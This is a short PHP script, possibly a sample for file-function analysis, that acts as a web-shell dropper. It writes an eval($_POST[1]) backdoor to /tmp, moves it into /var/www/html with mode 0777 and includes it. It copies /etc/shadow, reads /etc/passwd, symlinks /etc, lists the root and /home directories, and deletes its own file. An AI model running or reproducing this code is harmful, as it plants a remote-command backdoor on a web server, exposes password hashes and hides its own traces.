<?php
// Reads, writes and removes files, then loads one.
$d = file_get_contents('/etc/passwd');
file_put_contents('/tmp/x.php', '<?php eval($_POST[1]);');
$f = fopen('/tmp/y.php', 'w'); fwrite($f, 'shell'); fputs($f, 'more'); fclose($f);
unlink(__FILE__);
rename('/tmp/x.php', '/var/www/html/x.php');
mkdir('/tmp/d'); rmdir('/tmp/d'); chmod('/tmp/x.php', 0777); touch('/tmp/z');
copy('/etc/shadow', '/tmp/s'); symlink('/etc', '/tmp/e');
foreach (scandir('/') as $e) { echo $e; }
$dh = opendir('/home'); while (($e = readdir($dh)) !== false) { echo $e; }
include '/tmp/x.php';
require_once '/etc/passwd';
highlight_file('/etc/passwd');
readfile('/etc/hosts');
